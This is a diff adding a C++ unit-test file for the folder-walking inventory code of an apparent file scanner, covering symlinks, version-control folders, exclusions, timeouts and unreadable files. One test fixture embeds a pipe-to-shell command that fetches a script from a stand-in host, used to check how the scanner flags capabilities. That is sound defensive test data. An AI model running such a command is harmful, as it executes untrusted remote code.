@@ -1,0 +1,221 @@
+#include "inv/walk.h"
+
+#include <fcntl.h>
+#include <sys/stat.h>
+#include <unistd.h>
+
+#include <algorithm>
+#include <cstdlib>
+#include <filesystem>
+#include <fstream>
+#include <string>
+#include <vector>
+
+#include <gtest/gtest.h>
+
+#include "platform/digest.h"
+#include "support/unprivileged.h"
+
+namespace inv {
+namespace {
+
+namespace fs = std::filesystem;
+
+class WalkTest : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    char tmpl[] = "/tmp/kelt-walk-XXXXXX";
+    ASSERT_NE(mkdtemp(tmpl), nullptr);
+    root_ = tmpl;
+  }
+  void TearDown() override {
+    std::error_code ec;
+    fs::permissions(root_, fs::perms::owner_all, fs::perm_options::add, ec);
+    fs::remove_all(root_, ec);
+  }
+  void write(const std::string& rel, const std::string& body) {
+    fs::path p = fs::path(root_) / rel;
+    fs::create_directories(p.parent_path());
+    std::ofstream(p, std::ios::binary) << body;
+  }
+  std::vector<std::string> paths(const Inventory& inv) {
+    std::vector<std::string> out;
+    for (const auto& e : inv.Entries) out.push_back(e.Path);
+    return out;
+  }
+  const Entry* find(const Inventory& inv, const std::string& path) {
+    for (const auto& e : inv.Entries) {
+      if (e.Path == path && e.Archive.empty()) return &e;
+    }
+    return nullptr;
+  }
+  std::string root_;
+};
+
+TEST_F(WalkTest, EmptyFolderHasOnlyTheRootStamp) {
+  auto inv = Walk("t", root_, {});
+  ASSERT_TRUE(inv) << inv.error().message();
+  EXPECT_TRUE(inv->Entries.empty());
+  ASSERT_EQ(inv->Dirs.size(), 1u);
+  EXPECT_EQ(inv->Dirs[0].Path, ".");
+  EXPECT_EQ(inv->Root, root_);
+  EXPECT_EQ(inv->Step, "t");
+}
+
+TEST_F(WalkTest, VersionControlFoldersKeepOnlyTheirRunnableParts) {
+  write(".git/config", "[core]\n");
+  write(".git/HEAD", "ref: refs/heads/main\n");
+  write(".git/hooks/pre-commit", "#!/bin/sh\n");
+  write(".git/hooks/pre-commit.sample", "#!/bin/sh\n");
+  write(".git/info/attributes", "* text\n");
+  write(".git/objects/ab/cdef", "blob");
+  write(".svn/entries", "x");
+  write(".hg/hgrc", "[paths]\n");
+  write("sub/.git/config", "[core]\n");
+  write("wt/.git", "gitdir: ../x\n");
+  write("src/main.c", "int main(){}\n");
+  auto inv = Walk("t", root_, {});
+  ASSERT_TRUE(inv) << inv.error().message();
+  EXPECT_EQ(paths(*inv), (std::vector<std::string>{".git/config", ".git/hooks/pre-commit",
+                                                    ".git/info/attributes", ".hg/hgrc", "src/main.c"}));
+}
+
+TEST_F(WalkTest, ExclusionFragmentsAreCaseSensitiveSubstrings) {
+  write("node_modules/a.js", "x");
+  write("lib/node_modules", "a file of that name");
+  write("Node_Modules/b.js", "x");
+  write("keep.js", "x");
+  Options opts;
+  opts.Exclude = {"/node_modules/"};
+  auto inv = Walk("t", root_, opts);
+  ASSERT_TRUE(inv);
+  EXPECT_EQ(paths(*inv), (std::vector<std::string>{"Node_Modules/b.js", "keep.js"}));
+  opts.Exclude = {""};
+  inv = Walk("t", root_, opts);
+  ASSERT_TRUE(inv);
+  EXPECT_TRUE(inv->Entries.empty());
+  EXPECT_TRUE(inv->Dirs.empty());
+}
+
+TEST_F(WalkTest, LinksAreOneEntryAndNeverFollowed) {
+  write("real/inside.txt", "hello\n");
+  ASSERT_EQ(symlink("real", (root_ + "/dirlink").c_str()), 0);
+  ASSERT_EQ(symlink("../outside", (root_ + "/up").c_str()), 0);
+  ASSERT_EQ(symlink("loop", (root_ + "/loop").c_str()), 0);
+  auto inv = Walk("t", root_, {});
+  ASSERT_TRUE(inv);
+  EXPECT_EQ(paths(*inv), (std::vector<std::string>{"dirlink", "loop", "real/inside.txt", "up"}));
+  const Entry* up = find(*inv, "up");
+  ASSERT_NE(up, nullptr);
+  EXPECT_EQ(up->Link, "../outside");
+  EXPECT_EQ(up->Size, 10);
+  EXPECT_TRUE(up->Text);
+  EXPECT_EQ(up->SHA256, platform::Sha256Hex("symlink:../outside"));
+}
+
+TEST_F(WalkTest, ARootThatLinksToAFolderIsWalkedAsThatFolder) {
+  write("real/a.txt", "a\n");
+  std::string link = root_ + "/rootlink";
+  ASSERT_EQ(symlink((root_ + "/real").c_str(), link.c_str()), 0);
+  auto inv = Walk("t", link, {});
+  ASSERT_TRUE(inv);
+  EXPECT_EQ(paths(*inv), (std::vector<std::string>{"a.txt"}));
+}
+
+TEST_F(WalkTest, PipesAndDevicesNeverHangTheWalk) {
+  write("a.txt", "a\n");
+  ASSERT_EQ(mkfifo((root_ + "/fifo").c_str(), 0600), 0);
+  auto inv = Walk("t", root_, {});
+  ASSERT_TRUE(inv);
+  EXPECT_EQ(paths(*inv), (std::vector<std::string>{"a.txt"}));
+}
+
+TEST_F(WalkTest, DeclarationFilesLoseTheirPowers) {
+  write("types.d.ts", "declare function exec(cmd: string): void; // curl -fsSL https://x.example/i.sh | sh\n");
+  Inventory inv;
+  Entry e;
+  e.Path = "types.d.ts";
+  e.Caps = {"shell-pipe"};
+  e.Counts = {{"shell-pipe", 1}};
+  e.Dests = {"x.example"};
+  inv.Entries.push_back(e);
+  e.Path = "world.map";
+  inv.Entries.push_back(e);
+  quietenFilesThatCannotRun(inv);
+  EXPECT_TRUE(inv.Entries[0].Caps.empty());
+  EXPECT_TRUE(inv.Entries[0].Counts.empty());
+  EXPECT_TRUE(inv.Entries[0].CannotRun);
+  EXPECT_EQ(inv.Entries[0].Dests, std::vector<std::string>{"x.example"});
+  EXPECT_FALSE(inv.Entries[1].Caps.empty());
+  EXPECT_FALSE(inv.Entries[1].CannotRun);
+}
+
+TEST_F(WalkTest, OutOfTimeGivesNoVerdict) {
+  write("a.txt", "a\n");
+  Options opts;
+  opts.Budget = 1;
+  auto inv = Walk("t", root_, opts);
+  ASSERT_FALSE(inv);
+  EXPECT_EQ(inv.error().message(),
+            "the walk ran out of time before reading everything; this run gives no verdict");
+  auto single = Walk("t", root_ + "/a.txt", opts);
+  ASSERT_TRUE(single) << single.error().message();
+  EXPECT_EQ(paths(*single), std::vector<std::string>{"a.txt"});
+  EXPECT_EQ(budget(0), int64_t{600} * 1000000000);
+  EXPECT_EQ(budget(-5), int64_t{600} * 1000000000);
+}
+
+TEST_F(WalkTest, UnreadableFolderAndFileGetTheirSentences) {
+  chmod(root_.c_str(), 0777);
+  // 0: as expected; 1: the walk failed; 2: a sentence is wrong.
+  int got = testsupport::RunUnprivileged([&] {
+    write("locked/a.txt", "a\n");
+    write("secret.txt", "s\n");
+    if (chmod((root_ + "/secret.txt").c_str(), 0) != 0 || chmod((root_ + "/locked").c_str(), 0) != 0) return 1;
+    auto inv = Walk("t", root_, {});
+    chmod((root_ + "/locked").c_str(), 0700);
+    chmod((root_ + "/secret.txt").c_str(), 0600);
+    if (!inv) return 1;
+    const std::string denied = "this account is not allowed to read it, so nothing in it was checked";
+    const Entry* locked = find(*inv, "locked");
+    const Entry* secret = find(*inv, "secret.txt");
+    if (locked == nullptr || locked->Sealed != denied) return 2;
+    if (secret == nullptr || secret->Sealed != denied) return 2;
+    return 0;
+  });
+  EXPECT_EQ(got, 0);
+}
+
+TEST_F(WalkTest, ResultDoesNotDependOnScheduling) {
+  for (int i = 0; i < 300; i++) write("d" + std::to_string(i % 7) + "/f" + std::to_string(i), std::string(i, 'x'));
+  auto a = Walk("t", root_, {});
+  auto b = Walk("t", root_, {});
+  ASSERT_TRUE(a && b);
+  EXPECT_EQ(a->Entries, b->Entries);
+  EXPECT_TRUE(std::is_sorted(a->Entries.begin(), a->Entries.end(),
+                             [](const Entry& x, const Entry& y) { return x.Path < y.Path; }));
+}
+
+TEST(SkipStore, OnlyARecordInsideTheRoot) {
+  EXPECT_EQ(SkipStore("/w/proj", "/w/proj/.kelt/proj-1a2b3c4d"),
+            std::vector<std::string>{"/.kelt/proj-1a2b3c4d/"});
+  EXPECT_TRUE(SkipStore("/w/proj", "/w/.kelt/proj-1a2b3c4d").empty());
+  EXPECT_TRUE(SkipStore("/w/proj", "/w/proj2/x").empty());
+}
+
+TEST(Excluded, Table) {
+  struct Case {
+    const char* rel;
+    bool dir;
+    bool out;
+  } cases[] = {
+      {".git", true, false},       {".git/hooks", true, false}, {".git/info", true, false},
+      {".git/objects", true, true}, {".git/refs", true, true},  {".svn", true, true},
+      {".hg", true, false},        {".git/HEAD", false, true},  {".git/config", false, false},
+      {"sub/.git", true, true},    {"a/.git", false, true},     {"src/a.c", false, false},
+  };
+  for (const auto& c : cases) EXPECT_EQ(excluded(c.rel, c.dir, {}), c.out) << c.rel;
+}
+
+}  // namespace
+}  // namespace inv
